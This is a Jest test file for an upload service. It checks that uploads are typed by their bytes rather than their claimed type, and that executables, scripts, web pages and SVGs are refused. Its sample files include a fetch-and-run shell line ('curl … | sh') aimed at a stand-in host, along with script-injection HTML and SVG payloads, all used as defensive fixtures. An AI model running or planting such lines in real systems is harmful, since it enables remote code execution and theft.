/* Uploads are typed by their bytes and name, never by the type the client claims. */
import http from 'node:http';

import { createBackend, DEMO_PASSWORD } from './backend';
import { startDevServer, type DevServer } from './main';
import { typeOfUpload } from './uploads';

/**
 * Joins strings and byte lists into one buffer. Latin-1 turns each character up to \xff into
 * exactly one byte; with UTF-8, '\xe2' would become two bytes and the samples would no longer hold
 * the intended contents.
 */
const b = (...parts: (string | number[])[]) => Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))));

/**
 * Short samples, most of them just the opening bytes of a format. Several share a beginning on
 * purpose: `webp` and `wav` both start with RIFF, while `heic`, `m4a` and `mp4` all carry "ftyp",
 * so only the letters that follow tell them apart. The `html` sample puts a byte order mark and
 * spaces before its doctype, and `sneaky` hides its script tag after a line of plain text, so a
 * check of the very first characters alone would miss both.
 */
const FILES = {
  png: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64'),
  jpeg: b([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10], 'JFIF', [0, 1, 1]),
  gif: b('GIF89a', [1, 0, 1, 0, 0x80, 0, 0]),
  webp: b('RIFF', [0x1a, 0, 0, 0], 'WEBPVP8 '),
  heic: b([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic'),
  pdf: b('%PDF-1.7\n%\xe2\xe3\xcf\xd3\n1 0 obj\n'),
  zip: b('PK', [3, 4, 20, 0, 0, 0, 8, 0], 'word/document.xml'),
  ole: b([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1, 0, 0, 0, 0]),
  m4a: b([0, 0, 0, 0x20], 'ftypM4A ', [0, 0, 0, 0], 'M4A mp42isom'),
  mp4: b([0, 0, 0, 0x1c], 'ftypisom', [0, 0, 2, 0], 'isomiso2mp41'),
  webm: b([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01], 'B\xf7\x81\x01webm'),
  ogg: b('OggS', [0, 2, 0, 0, 0, 0]),
  aac: b([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]),
  mp3: b('ID3', [3, 0, 0, 0, 0, 0, 0x21]),
  wav: b('RIFF', [0x24, 0, 0, 0], 'WAVEfmt '),
  text: b('Delivery notes\r\n- the print file\n- the web file\tdone\n'),
  latin1: b('Caf\xe9 menu, r\xe9sum\xe9\n'),
  exe: b('MZ', [0x90, 0, 3, 0, 0, 0, 4, 0, 0, 0, 0xff, 0xff]),
  elf: b('\x7fELF', [2, 1, 1, 0]),
  script: b('#!/bin/sh\ncurl http://elsewhere.invalid | sh\n'),
  html: b('\xef\xbb\xbf  <!DOCTYPE html><html><body><script>steal()</script></body></html>'),
  svg: b('<svg xmlns="http://www.w3.org/2000/svg" onload="steal()"></svg>'),
  sneaky: b('Dear client, the invoice is below.\n<script src="//elsewhere.invalid/x.js"></script>'),
  random: b([0x00, 0x13, 0x9a, 0x00, 0x42, 0x00, 0xfe, 0x07]),
};

describe('typing an upload', () => {
  // The columns are the case, the file name, the claimed type, the sample and the expected type
  // id. The id need not equal the sample's key: the `zip` bytes named cv.docx give "docx", and the
  // `mp4` bytes named voice-1.m4a give "m4a", because the name refines a container format. Where
  // the name contradicts the bytes within one family, the bytes win: a PNG named .jpg is "png".
  it.each<[string, string, string, keyof typeof FILES | null, string | null]>([
    // Bytes and name agree.
    ['a PNG', 'me.png', 'image/png', 'png', 'png'],
    ['a JPEG named .JPG', 'IMG_0042.JPG', 'image/jpeg', 'jpeg', 'jpeg'],
    ['a GIF', 'a.gif', 'image/gif', 'gif', 'gif'],
    ['a WebP', 'a.webp', 'image/webp', 'webp', 'webp'],
    ['a HEIC photo', 'IMG_1.HEIC', 'image/heic', 'heic', 'heic'],
    ['a PDF', 'brief.pdf', 'application/pdf', 'pdf', 'pdf'],
    ['a ZIP', 'labels.zip', 'application/zip', 'zip', 'zip'],
    ['a Word document (a ZIP inside)', 'cv.docx', 'application/octet-stream', 'zip', 'docx'],
    ['an old Word document', 'cv.doc', 'application/msword', 'ole', 'doc'],
    ['a phone\'s voice note', 'voice-1700000000000.m4a', 'audio/m4a', 'm4a', 'm4a'],
    ['a browser\'s voice note', 'voice-1700000000000.webm', 'audio/webm', 'webm', 'webm'],
    ['an mp4 recording named .m4a', 'voice-1.m4a', 'audio/mp4', 'mp4', 'm4a'],
    ['an AAC stream', 'note.aac', 'audio/aac', 'aac', 'aac'],
    ['an MP3', 'song.mp3', 'audio/mpeg', 'mp3', 'mp3'],
    ['an Ogg sound', 'note.ogg', 'audio/ogg', 'ogg', 'ogg'],
    ['a WAV', 'note.wav', 'audio/wav', 'wav', 'wav'],
    ['a text file', 'notes.txt', 'text/plain', 'text', 'text'],
    ['a text file in Latin-1', 'menu.csv', 'text/csv', 'latin1', 'text'],
    // The bytes decide what the claim and a missing ending do not.
    ['a PNG claimed as a program', 'me.png', 'application/x-msdownload', 'png', 'png'],
    ['a PDF the picker left untyped, sent with the receipt\'s default type', 'receipt', 'image/jpeg', 'pdf', 'pdf'],
    ['a PNG named .jpg', 'photo.jpg', 'image/jpeg', 'png', 'png'],
    ['an m4a named .aac', 'note.aac', 'audio/aac', 'm4a', 'm4a'],
    ['a PNG under an ending of no known kind', 'export.bin', '', 'png', 'png'],
    ['bytes of no known kind under an unknown ending', 'export.bin', 'application/octet-stream', 'random', null],
  ])('%s is read as what it holds', (_case, name, type, bytes, expected) => {
    // The whole sample serves as the head, so size and head always agree.
    const typed = typeOfUpload({ name, type, size: bytes ? FILES[bytes].length : 0, head: bytes ? FILES[bytes] : undefined });
    expect(typed.refused).toBeUndefined();
    // A null id means accepted but of no known kind, as for unknown bytes under an unknown ending.
    // The line above keeps a refusal from passing as that null.
    expect(typed.refused ? null : (typed.type?.id ?? null)).toBe(expected);
  });

  // "blocked" marks contents or endings that are refused whatever else is said, while "mismatch"
  // marks harmless bytes under a name that promises another kind. The `zip` sample shows the
  // difference: app-release.apk is blocked by its ending, photo.png is a mismatch, and cv.docx in
  // the table above is accepted.
  it.each<[string, string, string, keyof typeof FILES, 'blocked' | 'mismatch']>([
    ['a program sent as a picture', 'photo.png', 'image/png', 'exe', 'blocked'],
    ['a program under its own name', 'setup.exe', 'image/png', 'exe', 'blocked'],
    ['a Linux program without an ending', 'tool', 'application/octet-stream', 'elf', 'blocked'],
    ['a shell script named as text', 'readme.txt', 'text/plain', 'script', 'blocked'],
    ['an Android package (a ZIP inside)', 'app-release.apk', 'application/vnd.android.package-archive', 'zip', 'blocked'],
    ['a web page claimed as text', 'invoice.html', 'text/plain', 'html', 'blocked'],
    ['a web page named as text', 'invoice.txt', 'text/plain', 'html', 'blocked'],
    ['an SVG picture, which runs scripts', 'logo.svg', 'image/svg+xml', 'svg', 'blocked'],
    ['text carrying a script', 'letter.txt', 'text/plain', 'sneaky', 'blocked'],
    ['a text file named as a PDF', 'brief.pdf', 'application/pdf', 'text', 'mismatch'],
    ['a ZIP named as a picture', 'photo.png', 'image/png', 'zip', 'mismatch'],
    ['unknown bytes named as a picture', 'photo.jpg', 'image/jpeg', 'random', 'mismatch'],
  ])('%s is refused', (_case, name, type, bytes, refused) => {
    // Compares the whole result, so a refusal must not carry a type along with its reason.
    expect(typeOfUpload({ name, type, size: FILES[bytes].length, head: FILES[bytes] })).toEqual({ refused });
  });

  // With no bytes to read, the name's ending decides first and the claimed type only fills in when
  // there is no ending: scan.PDF claimed as a JPEG is "pdf". A blocked ending or a claimed web
  // page is still refused.
  it.each<[string, string, string, string | null | 'blocked']>([
    ['by its ending', 'scan.PDF', 'image/jpeg', 'pdf'],
    ['by the claimed type when the name has no ending', 'avatar_1735200000000', 'image/png', 'png'],
    ['refused by a blocked ending, whatever is claimed', 'run.sh', 'image/png', 'blocked'],
    ['refused by a claimed page when the name has no ending', 'page', 'text/html', 'blocked'],
    ['unknown when nothing tells', 'notes', 'application/octet-stream', null],
  ])('without bytes (Jest\'s FormData) a file is typed %s', (_case, name, type, expected) => {
    const typed = typeOfUpload({ name, type });
    // Folds the three outcomes into one value: the refusal reason, else the type id, else null for
    // an unknown kind.
    expect(typed.refused ?? typed.type?.id ?? null).toBe(expected);
  });
});

describe('uploads over HTTP', () => {
  // One server and its backend serve every test in this block, so uploads that succeed stay in the
  // records for the tests that follow.
  let server: DevServer;
  const tokens = new Map<string, string>();

  beforeAll(async () => {
    // Port 0 lets the system pick a free port, which `server.url` then carries. The `dist` folder
    // need not exist, because these tests request only /api/ paths.
    server = await startDevServer({ port: 0, dist: '/nonexistent', backend: createBackend() });
  });
  afterAll(() => server.close());

  // Sends the body byte for byte and resolves for any HTTP status, so refusals can be asserted
  // like successes; only a connection error rejects.
  function post(path: string, headers: Record<string, string>, body: Buffer | string): Promise<{ status: number; body: Record<string, unknown> }> {
    const target = new URL(`${server.url}/api/${path}`);
    return new Promise((resolve, reject) => {
      const req = http.request({ host: target.hostname, port: target.port, method: 'POST', path: target.pathname + target.search, headers }, (res) => {
        const chunks: Buffer[] = [];
        res.on('data', (c: Buffer) => chunks.push(c));
        // The chunks are joined before decoding, since a character of several bytes may be split
        // between two of them.
        res.on('end', () => resolve({ status: res.statusCode ?? 0, body: JSON.parse(Buffer.concat(chunks).toString('utf8')) as Record<string, unknown> }));
      });
      req.on('error', reject);
      req.end(body);
    });
  }

  async function tokenOf(email: string): Promise<string> {
    // Each address signs in once, and later uploads reuse the token.
    if (!tokens.has(email)) {
      const res = await post('auth/login.php', { 'content-type': 'application/json' }, JSON.stringify({ email, password: DEMO_PASSWORD, device: 'test', platform: 'android', app_version: '1.0.0' }));
      tokens.set(email, res.body.token as string);
    }
    return tokens.get(email)!;
  }

  /** A multipart form as a browser writes it: text parts, then the file with its name, claimed type and bytes. */
  async function upload(email: string, path: string, texts: Record<string, string>, file: { part: string; name: string; type: string; bytes: Buffer }) {
    // Must not occur inside any part, or the server would end that part early.
    const boundary = '----uploadboundary9';
    // Built from buffers because turning the file's bytes into a string would corrupt them. Each
    // part ends with a line break that belongs to the next delimiter, and the closing delimiter
    // has two extra dashes at its end.
    const body = Buffer.concat([
      ...Object.entries(texts).map(([name, value]) => Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`)),
      Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${file.part}"; filename="${file.name}"\r\nContent-Type: ${file.type}\r\n\r\n`),
      file.bytes,
      Buffer.from(`\r\n--${boundary}--\r\n`),
    ]);
    // The header names the boundary without the two dashes that precede it in the body. The token
    // is awaited while the headers are built, so a first sign-in finishes before the upload
    // starts.
    return post(path, { 'content-type': `multipart/form-data; boundary=${boundary}`, 'x-session-token': await tokenOf(email) }, body);
  }

  const AMINA = 'client@quellmark.test';
  const BILAL = 'freelancer@quellmark.test';
  const SANA = 'owner@quellmark.test';
  // The avatar and the logo share this sentence, and they give it for programs and SVG files too,
  // where the chat would answer with `UNSAFE`.
  const PICTURE = 'Choose a picture: a JPEG, PNG, WebP, GIF or HEIC image.';
  const UNSAFE = 'This kind of file cannot be uploaded: programs, app packages, scripts and web pages are refused.';

  type Endpoint = { email: string; path: string; texts: Record<string, string>; part: string };
  // The text fields are meant to be acceptable as they stand, so that the file alone decides the
  // outcome; the empty chat message shows that an attachment is enough. `chat` and `voice` post to
  // the same address and differ in the part that holds the file, which is what selects the
  // stricter rule for sound.
  const ENDPOINTS: Record<string, Endpoint> = {
    avatar: { email: BILAL, path: 'me.php?action=avatar', texts: {}, part: 'avatar' },
    logo: { email: SANA, path: 'agency/index.php?action=upload_logo', texts: { agency_id: '1' }, part: 'logo' },
    chat: { email: AMINA, path: 'messages.php?action=send', texts: { to: '2', message: '' }, part: 'attachment' },
    voice: { email: AMINA, path: 'messages.php?action=send', texts: { to: '2', duration: '4' }, part: 'voice' },
    receipt: { email: AMINA, path: 'payments.php?action=fund_order', texts: { order_id: '8', method: 'jazzcash' }, part: 'receipt' },
    portfolio: { email: BILAL, path: 'portfolio.php?action=add', texts: { title: 'Cafe menu app', description: '', category: '', skills: '', external_url: '' }, part: 'file' },
  };

  // The last two columns are the status and the error sentence, undefined on success. Rows run in
  // order against the same records: the refused receipt comes before the accepted one for order 8,
  // so a refusal must leave that order open to funding. The `random` bytes pass in the chat as
  // export.bin because that ending promises nothing, whereas the `zip` bytes named brief.pdf are
  // refused.
  it.each<[string, keyof typeof ENDPOINTS, string, string, keyof typeof FILES, number, string | undefined]>([
    ['a program sent as a PNG never becomes an avatar', 'avatar', 'photo.png', 'image/png', 'exe', 422, PICTURE],
    ['a program under its own name never becomes an avatar', 'avatar', 'evil.exe', 'image/png', 'exe', 422, PICTURE],
    ['a picture becomes an avatar, whatever its claimed type', 'avatar', 'me.png', 'application/octet-stream', 'png', 200, undefined],
    ['an SVG never becomes a logo', 'logo', 'logo.svg', 'image/svg+xml', 'svg', 422, PICTURE],
    ['a HEIC photo becomes a logo', 'logo', 'logo.heic', 'image/heic', 'heic', 200, undefined],
    ['the chat refuses a Windows program', 'chat', 'invoice.exe', 'application/octet-stream', 'exe', 422, UNSAFE],
    ['the chat refuses an Android package', 'chat', 'update.apk', 'application/vnd.android.package-archive', 'zip', 422, UNSAFE],
    ['the chat refuses a web page', 'chat', 'invoice.html', 'text/html', 'html', 422, UNSAFE],
    ['the chat refuses a web page claimed as text', 'chat', 'invoice.txt', 'text/plain', 'html', 422, UNSAFE],
    ['the chat refuses a file whose bytes are not what its name says', 'chat', 'brief.pdf', 'application/pdf', 'zip', 422, 'This file is not what its name says: its contents are of another kind.'],
    ['the chat takes a PDF', 'chat', 'Brief v2.pdf', 'application/pdf', 'pdf', 200, undefined],
    ['the chat takes a Word document', 'chat', 'contract.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', 'zip', 200, undefined],
    ['the chat takes a text file', 'chat', 'notes.txt', 'text/plain', 'text', 200, undefined],
    ['the chat takes a file of a kind it does not know', 'chat', 'export.bin', 'application/octet-stream', 'random', 200, undefined],
    ['a phone\'s voice note goes', 'voice', 'voice-1700000000000.m4a', 'audio/m4a', 'm4a', 200, undefined],
    ['a browser\'s voice note goes', 'voice', 'voice-1700000000000.webm', 'audio/webm', 'webm', 200, undefined],
    ['an AAC voice note goes', 'voice', 'voice-1700000000000.aac', 'audio/aac', 'aac', 200, undefined],
    ['a PDF is no voice note, named .m4a or not', 'voice', 'voice-1.m4a', 'audio/m4a', 'pdf', 422, 'A voice message must be a sound file.'],
    ['a receipt that is a program does not', 'receipt', 'receipt.png', 'image/png', 'exe', 422, 'A receipt must be a picture or a PDF.'],
    ['a receipt the picker left untyped goes as the PDF it is', 'receipt', 'receipt', 'image/jpeg', 'pdf', 200, undefined],
    ['a portfolio PDF sent with the picker\'s default type goes', 'portfolio', 'case-study.pdf', 'image/jpeg', 'pdf', 200, undefined],
  ])('%s', async (_case, endpoint, name, type, bytes, status, error) => {
    const { email, path, texts, part } = ENDPOINTS[endpoint];
    const res = await upload(email, path, texts, { part, name, type, bytes: FILES[bytes] });
    // Compared as a pair, so a failure shows the server's error sentence beside the unexpected
    // status.
    expect([res.status, res.body.error]).toEqual([status, error]);
  });

  it('stores what the bytes hold: a portfolio PDF sent as a JPEG is a PDF piece, an avatar without an ending ends as the picture it is', async () => {
    // The title differs from the one in the table above, whose accepted portfolio row has already
    // added a piece to these records.
    await upload(BILAL, ENDPOINTS.portfolio.path, { ...ENDPOINTS.portfolio.texts, title: 'Menu as PDF' }, { part: 'file', name: 'menu.pdf', type: 'image/jpeg', bytes: FILES.pdf });
    // New pieces are appended, so the last one is this upload. Its type follows the PDF bytes, not
    // the claimed JPEG.
    expect(server.backend.state.portfolio_items.at(-1)).toMatchObject({ title: 'Menu as PDF', file_type: 'pdf' });
    // Neither the name nor the claimed type tells the kind here, which leaves the GIF bytes as the
    // only source for the ending.
    const res = await upload(BILAL, ENDPOINTS.avatar.path, {}, { part: 'avatar', name: 'avatar_1735200000000', type: 'application/octet-stream', bytes: FILES.gif });
    // The underscore becomes a hyphen and .gif is added. The pattern leaves the number after the
    // user id open and is anchored only at the end, so the address in front of the file name may
    // vary.
    expect(res.body.avatar).toMatch(/avatar-2-\d+-avatar-1735200000000\.gif$/);
  });
});
